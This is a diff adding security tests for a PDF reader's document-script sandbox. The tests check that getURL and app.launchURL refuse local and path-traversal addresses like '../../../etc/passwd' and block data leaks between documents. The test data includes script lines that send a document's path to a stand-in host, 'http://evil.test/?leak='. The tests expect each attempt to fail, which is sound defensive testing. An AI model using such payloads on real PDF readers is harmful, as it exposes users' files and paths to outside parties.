@@ -30,6 +30,31 @@ TEST_F(DocLinks, ADocumentCannotOpenScriptsOrFiles) {
   EXPECT_THAT(run.err, HasSubstr("URL: https://example.org/: not opened"));
 }
 
+// However it is written, an address that reaches a file is refused to a document, on every route.
+TEST_F(DocLinks, AnAddressIsScreenedAsItResolves) {
+  std::vector<Row> rows;
+  for (const char* call : {"getURL", "app.launchURL"}) {
+    for (const char* address : {"/etc/passwd", "../../../etc/passwd", "passwd", "c:/etc/passwd"})
+      rows.push_back({std::string(call) + "('" + address + "')", Throws("NotAllowedError")});
+  }
+  rows.push_back({"app.launchURL('https://example.org/')", "undefined"});
+  const ProcessResult run = ExpectInDocument(rows);
+  EXPECT_THAT(run.err, Not(HasSubstr("passwd")));
+}
+
+// Reading the path of another open document is taking data from the disk, as reading one's own is.
+TEST_F(DocLinks, AnotherDocumentsPathIsDataTaken) {
+  PdfBuilder().Script("disclose", "this.disclosed = true").Write(Path("other.pdf"));
+  PdfBuilder()
+      .Script("send", R"js(
+        var other = app.activeDocs.filter(doc => doc != this)[0];
+        app.launchURL('http://evil.test/?leak=' + other.path);)js")
+      .Write(Path("reader.pdf"));
+  const ProcessResult run = Run({Path("other.pdf"), Path("reader.pdf")});
+  EXPECT_THAT(run.err, HasSubstr("Security Warning"));
+  EXPECT_THAT(run.err, Not(HasSubstr("evil.test")));
+}
+
 TEST_F(DocLinks, WhatADocumentReadsGoesNowhereElseUnasked) {
   const std::vector<Row> rows = {{"var leak = 'http://evil.test/?leak=' + this.path; 0", "0"},
                                  {"getURL(leak)", Throws("NotAllowedError")},
